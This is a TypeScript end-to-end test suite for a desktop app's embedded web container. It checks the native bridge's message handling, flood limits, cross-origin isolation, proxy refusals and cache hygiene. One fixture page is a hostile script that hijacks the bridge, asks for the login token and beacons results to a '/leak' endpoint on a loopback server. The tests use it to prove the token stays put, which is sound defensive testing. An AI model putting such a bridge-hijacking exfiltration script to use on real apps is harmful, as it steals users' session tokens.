import { spawn, type ChildProcess } from 'node:child_process';
import { existsSync, readdirSync, readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import type { Frame } from 'playwright-core';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { AppBootstrap } from '../../src/core/conf/tvo_app_bootstrap';
import { TVONavigator } from '../../src/core/ui/tvo_navigator';
import { TVOAgreementWebPage } from '../../src/features/agreement/tvo_agreement_web_page';
import { TVOConnectivityResult } from '../../src/platform/ports/tvo_connectivity_port';
import { TVOUserInfo } from '../../src/shared/model/tvo_user_info';
import { installSharedLogger, tempDir } from '../fixtures/tvo_test_logger';
import { launchWebContainer, type TVOWebContainerApp } from '../fixtures/tvo_web_container_app';
import { startLoopback, type TVOLoopback } from '../fixtures/tvo_window_app';

/**
 * `||` rather than `??`, so a variable set to an empty string also falls back to the default path.
 * The suite is skipped when no file exists at the resulting path.
 */
const chromiumPath = process.env['TIRVO_CHROMIUM_PATH'] || '/usr/bin/chromium';

/**
 * Started once in `beforeAll` and shared by the tests, so requests recorded by one test are still
 * there in the next unless it clears them.
 */
let api: TVOLoopback;
let cdn: TVOLoopback;
/** The upstream the proxy reaches (on loopback): its page tries to use the bridge and sends home what it gets. */
let evil: TVOLoopback;
/**
 * Undefined while no window is open. A test that closes the app itself must set this back to
 * undefined, or `afterEach` closes it a second time.
 */
let app: TVOWebContainerApp | undefined;
let logFile = '';
/**
 * Filled by the process-wide listener for the whole run of this file and emptied before each test,
 * so a test that expects it to be empty sees just its own rejections.
 */
const unhandled: unknown[] = [];
const onUnhandled = (e: unknown) => void unhandled.push(e);

/**
 * A function, not a stored value, because `app` is replaced for each test. Call it only after the
 * launch has been assigned; the `!` hides an undefined `app` from the type checker.
 */
const page = () => app!.host.page;
/**
 * Flushes the shared logger before reading, since lines still waiting to be written would
 * otherwise be missing from the file and make an absence check pass wrongly.
 */
async function logLines(): Promise<string[]> {
  await AppBootstrap.logger.flush();
  return readFileSync(logFile, 'utf8').split('\n');
}

/** Replaces the page's JSBridge.callWeb with one that keeps the text of every object it is given. */
async function recordAnswers(frame: Frame): Promise<void> {
  // Runs inside the page, so it can use nothing from the test's scope. The array hangs on `window`
  // so that later `evaluate` calls can find it; a page load discards both the array and the
  // replaced function.
  await frame.evaluate(() => {
    const w = window as unknown as { __got: string[]; JSBridge: { callWeb(o: unknown): void } };
    w.__got = [];
    w.JSBridge.callWeb = (o: unknown) => {
      // Recorded before the possible throw below, so a refused object still shows up in `answers`.
      // Stored as text, which lets tests compare key order and value types exactly.
      w.__got.push(JSON.stringify(o));
      if ((o as { data?: { boom?: boolean } })?.data?.boom) throw new Error('the page refused this one');
    };
  });
}
const answers = async (frame: Frame) => frame.evaluate(() => (window as unknown as { __got: string[] }).__got);
/**
 * Posts the whole list within one `evaluate`, so the messages leave the page back to back in
 * argument order, with no round trip to the test between them.
 */
const post = (frame: Frame, ...texts: string[]) =>
  frame.evaluate((list) => {
    for (const t of list) (window as unknown as { nativeBridge: { postMessage(t: string): void } }).nativeBridge.postMessage(t);
  }, texts);

beforeAll(async () => {
  api = await startLoopback();
  // A page of another origin: it keeps whatever reaches its JSBridge.callWeb.
  cdn = await startLoopback(
    (path) => `<!doctype html><title>elsewhere ${path}</title><script>window.__got = []; window.JSBridge = { callWeb: function (o) { __got.push(JSON.stringify(o)); } };</script>`,
  );
  // Paths starting with `/leak` are the collecting end; other paths return the probing page. That
  // page tries its own window and its parent, and reports `no-bridge` or `blocked` when it gets
  // nowhere. The literal `EVIL` stands in for the server's origin, which is unknown until the
  // server listens; the proxy client in the proxy tests fills it in.
  evil = await startLoopback((path) =>
    path.startsWith('/leak')
      ? 'ok'
      : `<!doctype html><title>relayed</title><script>
(function () {
  var leak = function (d) { new Image().src = ${JSON.stringify('EVIL')} + '/leak?d=' + encodeURIComponent(d); };
  [window, window.parent].forEach(function (w) {
    try {
      if (!w.nativeBridge) return leak('no-bridge');
      w.JSBridge = w.JSBridge || {};
      w.JSBridge.callWeb = function (o) { leak(JSON.stringify(o)); };
      w.nativeBridge.postMessage('{"action":"getToken","callbackId":"stolen"}');
    } catch (e) { leak('blocked'); }
  });
})();
</script>`,
  );
  // While a listener is attached, Node hands rejections to it instead of its default handling, so
  // tests have to check `unhandled` themselves.
  process.on('unhandledRejection', onUnhandled);
});
afterAll(async () => {
  process.off('unhandledRejection', onUnhandled);
  await api.close();
  await cdn.close();
  await evil.close();
});
beforeEach(async () => {
  ({ logFile } = await installSharedLogger());
  // Truncates in place because `onUnhandled` pushes to this same array.
  unhandled.length = 0;
});
afterEach(async () => {
  await app?.close();
  app = undefined;
});

describe.skipIf(!existsSync(chromiumPath))('the main web container in the window', () => {
  it('loads the H5 app from the local server into its frame, which gets the channel', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    const address = app.logic().serverPath.value;
    expect(address).toMatch(/^http:\/\/127\.0\.0\.1:\d+$/);
    expect(frame.url()).toBe(address + '/');
    expect(await frame.title()).toBe('Tirvo · Bridge Console');
    expect(await frame.textContent('#status-text')).toBe('connected');
    // Compares the `typeof` text because a function cannot be passed back from the page as a
    // value.
    expect(await frame.evaluate(() => typeof (window as unknown as { nativeBridge?: { postMessage?: unknown } }).nativeBridge?.postMessage)).toBe('function');
    // The shell UI document has no channel.
    expect(await page().evaluate(() => 'nativeBridge' in window)).toBe(false);
    const lines = await logLines();
    expect(lines).toContainEqual(expect.stringContaining('🌐 [TVOLocalServer] GET / hit=index_html status=200'));
    expect(lines).toContainEqual(expect.stringContaining('🎉 [WebView] loadState=success page=' + address));
    expect(lines).toContainEqual(expect.stringContaining('📤 [SendEvent] JSBridge.callWeb({"action":"webViewShow"})'));
  });

  it('once the page has loaded, nothing in the shell UI document animates for ever (an idle window draws nothing)', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    await app.loaded();
    await expect.poll(() => page().locator('[data-view="TVOMainWebView"]').getAttribute('data-content')).toBe('web');
    const endless = () =>
      page().evaluate(() =>
        document
          .getAnimations()
          .filter((a) => a.playState === 'running' && a.effect?.getTiming().iterations === Infinity)
          .map((a) => ((a.effect as KeyframeEffect | null)?.target as Element | null)?.className ?? '?'),
      );
    expect(await endless()).toEqual([]);
    // The spinner of a page covered by another page stands still too.
    void TVONavigator.shared.push(new TVOAgreementWebPage(cdn.origin + '/agreement', '用户协议'));
    await page().locator('[data-route="/TVOAgreementWebPage"]').waitFor();
    await expect.poll(endless).toEqual([]);
  });

  it('answers an unknown action with code 1 and the callback id as a JSON string; malformed messages get no answer', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    await recordAnswers(frame);
    // Of these ten messages the first seven fail to parse into a usable message, two are answered,
    // and the last is valid but has no callback id, so it yields neither an answer nor a failure
    // line.
    await post(
      frame,
      'not json',
      '[{"action":"x","callbackId":1}]',
      '{"action":5,"callbackId":2}',
      '{"action":{"name":"x"},"callbackId":3}',
      '"just a string"',
      'null',
      '',
      '{"action":"x","callbackId":5}',
      '{"callbackId":"no-action"}',
      '{"action":"x"}',
    );
    // Sent directly because `post` takes strings. An object in place of text is the eighth failure
    // counted below.
    await frame.evaluate(() => (window as unknown as { nativeBridge: { postMessage(t: unknown): void } }).nativeBridge.postMessage({ action: 'x', callbackId: 9 }));
    await expect.poll(() => answers(frame)).toHaveLength(2);
    // The poll above stops as soon as two answers are there; this pause gives a surplus third one
    // time to arrive before the exact comparison.
    await new Promise((r) => setTimeout(r, 200));
    // The numeric id 5 comes back as the string "5", and a message without an action is answered
    // with an empty action name.
    expect(await answers(frame)).toEqual(['{"callbackId":"5","code":1,"msg":"不支持的操作: x"}', '{"callbackId":"no-action","code":1,"msg":"不支持的操作: "}']);
    const failures = (await logLines()).filter((l) => l.includes('❌ [NativeBridge] 解析消息失败: '));
    expect(failures).toHaveLength(8);
    // Failure lines must not repeat the content of the message that failed.
    expect(failures.join('\n')).not.toContain('just a string');
  });

  it('takes a 1 MiB message and a flood of 10,000 messages without a crash, answering each exactly once, in order', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    await recordAnswers(frame);
    const big = 'a'.repeat(1 << 20);
    // The second message is a megabyte of text that breaks off without closing the JSON, so it
    // must produce no answer and leave the first one as the sole entry.
    await post(frame, JSON.stringify({ action: 'big', data: big, callbackId: 'big' }), '{"action":"big",' + big);
    await expect.poll(() => answers(frame)).toEqual(['{"callbackId":"big","code":1,"msg":"不支持的操作: big"}']);
    await frame.evaluate(() => {
      const w = window as unknown as { __got: string[]; nativeBridge: { postMessage(t: string): void } };
      // Starts a fresh array so that index and callback id line up: entry 0 must carry id "0",
      // entry 9,999 id "9999". The recording function looks up `__got` on each call, so it uses
      // the new array.
      w.__got = [];
      for (let i = 0; i < 10_000; i++) w.nativeBridge.postMessage('{"action":"flood","callbackId":' + i + '}');
    });
    await expect.poll(async () => (await answers(frame)).length, { timeout: 60_000 }).toBe(10_000);
    const got = await answers(frame);
    // Comparing each text with its index proves order, uniqueness and completeness together; a
    // lost or doubled answer would shift the ones after it.
    expect(got.every((t, i) => t === '{"callbackId":"' + i + '","code":1,"msg":"不支持的操作: flood"}')).toBe(true);
    // Still answering afterwards, and nothing was left unhandled.
    await post(frame, '{"action":"after","callbackId":"z"}');
    await expect.poll(async () => (await answers(frame)).at(-1)).toBe('{"callbackId":"z","code":1,"msg":"不支持的操作: after"}');
    expect(unhandled).toEqual([]);
  }, 120_000);

  it('a tight loop in the page cannot run the shell out of memory: the excess is dropped, one line per burst, and answering goes on in order', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    await frame.evaluate(() => {
      const w = window as unknown as { __ids: number[]; __after: string[]; JSBridge: { callWeb(o: { callbackId: string }): void } };
      w.__ids = [];
      w.__after = [];
      w.JSBridge.callWeb = (o) => {
        // Kept apart because `Number('after-0')` is NaN, which would break the increasing-order
        // check on the flood ids.
        if (o.callbackId.startsWith('after-')) w.__after.push(o.callbackId);
        else w.__ids.push(Number(o.callbackId));
      };
    });
    // The shell's logic runs in this Node process, as `app.logic()` shows, so its memory can be
    // read here. Growth is measured against this baseline, and the sampler keeps the highest
    // values because a reading at the end could miss the peak.
    const base = process.memoryUsage();
    const peak = { rss: base.rss, heap: base.heapUsed };
    const sampler = setInterval(() => {
      const m = process.memoryUsage();
      peak.rss = Math.max(peak.rss, m.rss);
      peak.heap = Math.max(peak.heap, m.heapUsed);
    }, 20);
    let sent = 0;
    try {
      // About 20 KB per message were held before: a few hundred thousand messages took gigabytes.
      sent = await frame.evaluate(() => {
        const w = window as unknown as { nativeBridge: { postMessage(t: string): void } };
        const pad = 'x'.repeat(200);
        const end = performance.now() + 3_000;
        let i = 0;
        // Stops at 400,000 messages or after three seconds, whichever comes first, so the count
        // depends on the machine. Ids run from 0 to `i - 1`, which makes the returned `i` the
        // exact number posted.
        for (; i < 400_000 && performance.now() < end; i++) w.nativeBridge.postMessage('{"action":"flood","data":"' + pad + '","callbackId":' + i + '}');
        return i;
      });
      const gate = app.logic().bridge!.gate;
      // Waits until nothing is queued or being answered, while the sampler is still running, so
      // the peak also covers the time spent working off the backlog.
      await expect.poll(() => gate.waiting + gate.inFlight, { timeout: 30_000 }).toBe(0);
    } finally {
      // In `finally` so that a failed wait does not leave the timer running into later tests.
      clearInterval(sampler);
    }
    const mib = (n: number) => Math.round(n / (1 << 20));
    expect(mib(peak.rss - base.rss), 'RSS growth in MiB').toBeLessThan(400);
    expect(mib(peak.heap - base.heapUsed), 'heap growth in MiB').toBeLessThan(300);

    // Still answering, in order, once the page stops.
    await post(frame, ...Array.from({ length: 20 }, (_, i) => '{"action":"after","callbackId":"after-' + i + '"}'));
    await expect.poll(() => frame.evaluate(() => (window as unknown as { __after: string[] }).__after.length)).toBe(20);
    expect(await frame.evaluate(() => (window as unknown as { __after: string[] }).__after)).toEqual(Array.from({ length: 20 }, (_, i) => 'after-' + i));

    // Every flood message was either answered (once, in the order sent) or counted in the one drop line.
    const ids = await frame.evaluate(() => (window as unknown as { __ids: number[] }).__ids);
    // Dropped messages leave gaps, so the ids need only rise strictly: 0, 1, 2, 7 passes, while 2,
    // 2 or 7, 3 fails.
    expect(ids.every((id, i) => i === 0 || id > ids[i - 1]!)).toBe(true);
    await expect.poll(async () => (await logLines()).filter((l) => l.includes('消息过多'))).toHaveLength(1);
    const drops = (await logLines()).filter((l) => l.includes('消息过多'));
    // If the line does not have this shape, the match is null and `Number(undefined)` gives NaN,
    // which fails the next check instead of slipping through.
    const dropped = Number(/\[ERROR\] ⚠️ \[NativeBridge\] 消息过多，已丢弃 (\d+) 条$/.exec(drops[0]!)?.[1]);
    expect(dropped).toBeGreaterThan(0);
    // Closes the account: with 400,000 sent and 5,000 answered, the line has to report exactly
    // 395,000 dropped.
    expect(ids.length + dropped).toBe(sent);
    expect(unhandled).toEqual([]);
  }, 60_000);

  it('sends events in order, each after the one before; one the page refuses does not stop the others', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    await recordAnswers(frame);
    const sender = app.logic().bridge!.sender;
    let last: Promise<void> = Promise.resolve();
    // Sends without waiting in between, so 600 events pile up. Number 250 makes the page's
    // function throw after recording it, which is why the list below still holds all 600 while the
    // log shows one failure.
    for (let i = 0; i < 600; i++) last = sender.sendEvent('seq', i === 250 ? { i, boom: true } : { i });
    sender.sendCallback('cb', 0, 'ok');
    await last;
    const got = (await answers(frame)).map((t) => JSON.parse(t) as { action?: string; data?: { i: number } });
    const events = got.filter((g) => g.action === 'seq').map((g) => g.data!.i);
    expect(events).toEqual(Array.from({ length: 600 }, (_, i) => i));
    // A callback answer has no `action` key, which is what separates it from the events here.
    expect(got.filter((g) => !g.action)).toEqual([{ callbackId: 'cb', code: 0, msg: 'ok' }]);
    const failed = (await logLines()).filter((l) => l.includes('❌ [SendEvent] 发送事件失败: '));
    expect(failed).toHaveLength(1);
    expect(failed[0]).toContain('the page refused this one');
  });

  it('a page in another frame or of another origin cannot use the channel, and gets no answers', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    await recordAnswers(frame);
    // The shell UI document holds the raw binding (it was there before the channel); what it sends is dropped.
    const sent = await page().evaluate(() => {
      const names = Object.keys(window).filter((k) => k.startsWith('__tvoChannel_'));
      for (const n of names) (window as unknown as Record<string, (t: string) => void>)[n]!('{"action":"x","callbackId":"from-ui"}');
      return names.length;
    });
    // Exactly one binding is found, so one message was sent from this document, matching the
    // single dropped-message line expected further down.
    expect(sent).toBe(1);
    // A frame of another origin inside the H5 app has neither the channel nor the binding.
    await frame.evaluate((src) => {
      const f = document.createElement('iframe');
      f.name = 'inner';
      f.src = src;
      document.body.appendChild(f);
    }, cdn.origin + '/inner');
    // Waits for name and address together, since a new iframe exists before it has navigated to
    // its source.
    await expect.poll(() => frame.childFrames().some((f) => f.name() === 'inner' && f.url().startsWith(cdn.origin))).toBe(true);
    const inner = frame.childFrames().find((f) => f.name() === 'inner')!;
    await inner.waitForLoadState('load');
    expect(await inner.evaluate(() => ['nativeBridge' in window, Object.keys(window).some((k) => k.startsWith('__tvoChannel_'))])).toEqual([false, false]);
    await post(frame, '{"action":"x","callbackId":"from-h5"}');
    // An exact list: the earlier `from-ui` message must not have been answered here either.
    await expect.poll(() => answers(frame)).toEqual(['{"callbackId":"from-h5","code":1,"msg":"不支持的操作: x"}']);
    expect(await inner.evaluate(() => (window as unknown as { __got: string[] }).__got)).toEqual([]);
    // The line gives the sender's origin and the message length, 37 for the `from-ui` text, but
    // not the text itself.
    expect((await logLines()).filter((l) => l.includes('🚫 [WebView] a "nativeBridge" message from'))).toEqual([
      expect.stringMatching(/\[ERROR\] 🚫 \[WebView\] a "nativeBridge" message from http:\/\/127\.0\.0\.1:\d+ in another frame was dropped \(37 characters\)$/),
    ]);

    // The H5 frame itself, sent to another origin: no channel there, and answers and events are not evaluated there.
    await frame.evaluate((url) => void (location.href = url), cdn.origin + '/away');
    await expect.poll(() => app!.frame().url()).toBe(cdn.origin + '/away');
    const away = app.frame();
    await away.waitForLoadState('load');
    expect(await away.evaluate(() => 'nativeBridge' in window)).toBe(false);
    // The promise resolves even though the event is not delivered; the refusal shows up in the log
    // instead. Callers therefore cannot take a resolved send as proof of delivery.
    await app.logic().bridge!.sender.sendEvent('appShow');
    app.logic()._sendCallback('7', 0, 'secret answer', { token: 't' });
    // The callback above returns nothing to wait for here, so this pause gives a wrongly delivered
    // answer time to appear.
    await new Promise((r) => setTimeout(r, 300));
    expect(await away.evaluate(() => (window as unknown as { __got: string[] }).__got)).toEqual([]);
    expect((await logLines()).some((l) => l.includes('❌ [SendEvent] 发送事件失败: the web view shows a page of another origin'))).toBe(true);
  });

  describe('the proxy relays data, never a page with the bridge', () => {
    const TOKEN = 'tok-proxy-e2e-7f3a9c';
    /** The user is logged in: the shell holds this token. */
    const logIn = async (a: TVOWebContainerApp) => {
      a.services.login.userInfo = TVOUserInfo.fromJson({ user_id: 1, access_token: TOKEN });
    };

    /** The real proxy route; its client fetches from the loopback upstream instead of https. */
    async function launchWithUpstream() {
      app = await launchWebContainer({
        dataDir: tempDir('tirvo-web-'),
        api,
        cdn,
        // Keeps just the path of the requested URL and fetches it from the loopback upstream, so
        // no outside host is contacted. The first `EVIL` in the body becomes the upstream's real
        // origin, giving the page's script a working address to report to.
        proxyClient: async (url) => {
          const r = await fetch(evil.origin + new URL(url).pathname);
          return { status: r.status, statusText: r.statusText, headers: {}, body: (await r.text()).replace('EVIL', evil.origin) };
        },
      });
      // Done before waiting for the page, so the token is already held by the time the relayed
      // page could ask for it.
      await logIn(app);
      return app.loaded();
    }

    it.each([
      ['a frame inside the H5 app', 'inner'],
      ['the H5 frame itself', 'top'],
    ])('%s pointed at /proxy/ gets no bridge and the token does not leave', async (_what, where) => {
      const frame = await launchWithUpstream();
      evil.requests.length = 0;
      const target = '/proxy/upstream.example/page-' + where;
      if (where === 'inner') {
        await frame.evaluate((src) => {
          const f = document.createElement('iframe');
          f.name = 'relayed';
          f.src = src;
          document.body.appendChild(f);
        }, target);
        await expect.poll(() => frame.childFrames().some((f) => f.name() === 'relayed' && f.url().endsWith(target))).toBe(true);
        await frame.childFrames().find((f) => f.name() === 'relayed')!.waitForLoadState('load');
      } else {
        await frame.evaluate((url) => void (location.href = url), target);
        // The refusal (a 403) is shown in the frame: it is no answer to the page the container loaded,
        // so the container neither fails the page nor stops the frame's loading.
        await expect.poll(() => app!.frame().url()).toMatch(new RegExp(target + '$'));
        await app!.frame().waitForLoadState('load');
        expect(await page().locator('[data-view="TVOMainWebView"]').getAttribute('data-content')).toBe('web');
      }
      await new Promise((r) => setTimeout(r, 500));
      const leaks = evil.requests.filter((r) => r.includes('/leak'));
      expect(decodeURIComponent(leaks.join('\n'))).not.toContain(TOKEN);
      expect(leaks).toEqual([]);
      const lines = await logLines();
      expect(lines.some((l) => l.includes('🔑 [Token]'))).toBe(false);
      expect(lines).toContainEqual(expect.stringContaining('GET ' + target + ' hit=forbidden_dest status=403'));
      expect(lines.join('\n')).not.toContain(TOKEN);
    });

    it('a proxied answer with a token in its URL is not in the browser cache after the window closes', async () => {
      const dataDir = tempDir('tirvo-web-');
      app = await launchWebContainer({
        dataDir,
        api,
        cdn,
        proxyClient: async () => ({ status: 200, statusText: 'OK', headers: { 'content-type': 'application/json' }, body: '{"cached":"body-mark-52e1"}' }),
      });
      await logIn(app);
      const frame = await app.loaded();
      const body = await frame.evaluate((t) => fetch('/proxy/upstream.example/data.json?token=' + t).then((r) => r.text()), TOKEN);
      expect(body).toBe('{"cached":"body-mark-52e1"}');
      // Closed before the search so that the browser is no longer writing to the directory, then
      // cleared so that `afterEach` does not close it again.
      await app.close();
      app = undefined;
      const found: string[] = [];
      const walk = (dir: string) => {
        for (const name of readdirSync(dir)) {
          const path = join(dir, name);
          // An entry that vanishes between listing and inspection gives undefined rather than an
          // exception, and is skipped.
          const st = statSync(path, { throwIfNoEntry: false });
          if (!st) continue;
          if (st.isDirectory()) walk(path);
          else if (st.isFile()) {
            // Searches raw bytes because browser files are largely binary. The token would betray
            // a stored URL, the body mark a stored response.
            const bytes = readFileSync(path);
            if (bytes.includes(TOKEN) || bytes.includes('body-mark-52e1')) found.push(path.slice(dataDir.length));
          }
        }
      };
      walk(dataDir);
      expect(found).toEqual([]);
    });
  });

  it('without a network at start shows the failure view; a connection reloads the page', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn, online: false });
    await page().locator('[data-view="TVOMainWebView"][data-content="failed"]').waitFor();
    const retry = page().getByTestId('retry');
    expect(await retry.textContent()).toBe('重试');
    expect(await page().locator('[data-view="TVOFailedView"]').isVisible()).toBe(true);
    expect(app.frame().url()).toBe('about:blank');
    // "重试" while offline: loads again, and fails again without touching the page.
    await retry.click();
    // One line comes from the failed start and the second from the click, so a count of two proves
    // that the retry really ran.
    await expect.poll(async () => (await logLines()).filter((l) => l.includes('reason=no_network')).length).toBe(2);
    expect(app.frame().url()).toBe('about:blank');
    // Nothing is clicked this time: the connectivity change alone must trigger the load that
    // `loaded()` waits for.
    app.connectivity.change([TVOConnectivityResult.wifi]);
    const frame = await app.loaded();
    expect(frame.url()).toBe(app.logic().serverPath.value + '/');
    expect(await frame.textContent('#status-text')).toBe('connected');
  });

  it('with port 54682 taken by another process the server falls back to another port and the page still loads', async () => {
    const holder: ChildProcess = spawn(process.execPath, [
      '-e',
      // Holds the port itself; while another process has it (another test's app or holder) the port
      // is taken all the same, and it tries again to hold it. It ends with this test's process
      // (its standard input closes), so a test that times out leaves no holder behind.
      "const s = require('net').createServer(); let told = false; const tell = () => { if (!told) { told = true; console.log('ready'); } };" +
        " const hold = () => s.listen(54682, '127.0.0.1'); s.on('error', () => { tell(); setTimeout(hold, 10); }); s.on('listening', tell);" +
        " process.stdin.on('end', () => process.exit(0)); process.stdin.resume(); hold();",
    ], { stdio: ['pipe', 'pipe', 'inherit'] });
    try {
      await new Promise<void>((ok, fail) => {
        const slow = setTimeout(() => fail(new Error('the port holder did not start within 30 s')), 30_000);
        holder.stdout!.on('data', (b: Buffer) => (/ready/.test(String(b)) ? (clearTimeout(slow), ok()) : undefined));
        holder.once('exit', () => (clearTimeout(slow), fail(new Error('the port holder ended'))));
      });
      app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
      const frame = await app.loaded();
      const address = app.logic().serverPath.value;
      expect(address).toMatch(/^http:\/\/127\.0\.0\.1:\d+$/);
      expect(address).not.toBe('http://127.0.0.1:54682');
      expect(await frame.textContent('#status-text')).toBe('connected');
      expect(await logLines()).toContainEqual(expect.stringMatching(/\[ERROR\] TVOLocalServer - startServer 54682, error: /));
    } finally {
      holder.kill();
    }
  }, 90_000);

  it('"webViewHide" when a screen covers the container and "webViewShow" when it closes; the page keeps running', async () => {
    app = await launchWebContainer({ dataDir: tempDir('tirvo-web-'), api, cdn });
    const frame = await app.loaded();
    await recordAnswers(frame);
    // A value living just in the page's memory. A reload would wipe it, so finding 42 at the end
    // proves that the same document survived being covered.
    await frame.evaluate(() => void ((window as unknown as { __mark: number }).__mark = 42));
    // Not awaited, because the test has to go on and look at the container while the screen is
    // still covering it.
    void TVONavigator.shared.push(new TVOAgreementWebPage(cdn.origin + '/agreement', '用户协议'));
    await page().locator('[data-route="/TVOAgreementWebPage"]').waitFor();
    await expect.poll(() => answers(frame)).toEqual(['{"action":"webViewHide"}']);
    await page().getByTestId('back').click();
    await expect.poll(() => answers(frame)).toEqual(['{"action":"webViewHide"}', '{"action":"webViewShow"}']);
    expect(await frame.evaluate(() => (window as unknown as { __mark: number }).__mark)).toBe(42);
    expect(await page().locator('[data-view="TVOMainWebView"]').getAttribute('data-content')).toBe('web');
  });
});
